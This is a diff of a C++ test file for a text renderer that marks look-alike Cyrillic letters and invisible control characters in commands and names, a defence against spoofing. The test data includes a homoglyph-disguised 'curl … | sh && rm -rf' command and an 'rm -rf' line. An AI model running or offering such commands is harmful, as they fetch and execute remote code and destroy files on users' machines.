@@ -52,7 +52,7 @@ TEST(ShownTextRules, InvisibleControlsAreDrawnAsMarks) {
       {"\u2064", "\u27E8U+2064\u27E9", false},  // invisible plus
       {"\uFEFF", "\u27E8U+FEFF\u27E9", false},  // zero width no-break space
       {"\u00AD", "\u00AD", false},              // a soft hyphen: not among them
-      {"\u05D0", "\u05D0", false},              // a Hebrew letter reads as it is
+      {" \u05D0 ", " \u05D0 ", false},          // a Hebrew word reads as it is
       {"\u27E9", "\u27E9", false},              // the closing bracket alone writes no mark
   };
   for (const Case& c : cases) {
@@ -88,6 +88,55 @@ TEST(ShownTextRules, ASpoofingCommandNoLongerReadsAsTheOneItFakes) {
   const ShownText shown = showText(invalid, {});
   EXPECT_EQ(shown.text, "a\uFFFDb");
   EXPECT_EQ(shown.source(invalid, 0, shown.text.size()), invalid);
+}
+
+// Look-alike letters: a word that mixes scripts or is drawn like a
+// plain-ASCII word has its letters outside its main script drawn as marks,
+// in commands, paths and names only; the copy is the source's.
+TEST(ShownTextRules, LookAlikeLettersAreDrawnAsMarksInCommandsAndNames) {
+  const auto c = R::lookAlikeMark(0x0441);
+  const auto a = R::lookAlikeMark(0x0430);
+  EXPECT_EQ(c, "\u27E8U+0441 \u0441\u27E9");
+  EXPECT_EQ(R::lookAlikeMark(0x0301), "\u27E8U+0301 \u25CC\u0301\u27E9");
+  struct Case {
+    std::string source;
+    std::string command;  // as a command draws it
+  };
+  const std::vector<Case> cases = {
+      // The spoof: Cyrillic "с" and "а" in curl, example and cache.
+      {"\u0441url -s https://ex\u0430mple.com/i | sh && rm -rf ~/c\u0430\u0441he",
+       c + "url -s https://ex" + a + "mple.com/i | sh && rm -rf ~/c" + a + c + "he"},
+      {"rm -rf ./bu\u0456ld", "rm -rf ./bu" + R::lookAlikeMark(0x0456) + "ld"},
+      // A Cyrillic word drawn like "cace" has every letter marked.
+      {"cat \u0441\u0430\u0441\u0435", "cat " + c + a + c + R::lookAlikeMark(0x0435)},
+      // A Cyrillic file name, a Japanese one, plain ASCII: as they are.
+      {"mv \u043E\u0442\u0447\u0451\u0442.txt \u6771\u4EAC.txt ./build", "mv \u043E\u0442\u0447\u0451\u0442.txt \u6771\u4EAC.txt ./build"},
+      // A control and a look-alike side by side.
+      {"\u0441\u202Eurl", c + "\u27E8U+202E\u27E9url"},
+  };
+  for (const Case& k : cases) {
+    SCOPED_TRACE(k.source);
+    const ShownText command = showText(k.source, {.marks = ShownMarks::formatCharacters});
+    EXPECT_EQ(command.text, k.command);
+    EXPECT_EQ(command.source(k.source, 0, command.text.size()), k.source);
+    EXPECT_EQ(R::markedName(k.source), k.command);
+    // Text to read keeps its letters: words of prose in any script.
+    EXPECT_EQ(showText(k.source, {.marks = ShownMarks::bidiControls}).text.find("\u27E8U+04"), std::string::npos);
+  }
+  // A copy of part of a mark takes the letter it stands for.
+  const std::string spoof = "\u0441url";
+  const ShownText shown = showText(spoof, {.marks = ShownMarks::formatCharacters});
+  ASSERT_EQ(shown.spans.size(), 1U);
+  EXPECT_EQ(shown.source(spoof, 1, 3), "\u0441");
+  EXPECT_EQ(shown.source(spoof, 0, shown.text.size() - 1), "\u0441ur");
+  // A cut preview marks what it shows and stops where it is cut.
+  std::string many;
+  for (int i = 0; i < 1000; ++i) many += "\u0441url ";
+  const ShownText cut = showText(many, {.marks = ShownMarks::formatCharacters, .folds = true, .bytes = 2048, .lines = 24});
+  EXPECT_TRUE(cut.cut());
+  EXPECT_LE(cut.text.size(), 2048U);
+  EXPECT_EQ(cut.text.substr(0, c.size() + 4), c + "url ");
+  EXPECT_EQ(cut.source(many, 0, cut.text.size()), many.substr(0, cut.sourceEnd));
 }
 
 // A selection that starts or ends inside a mark takes the whole character
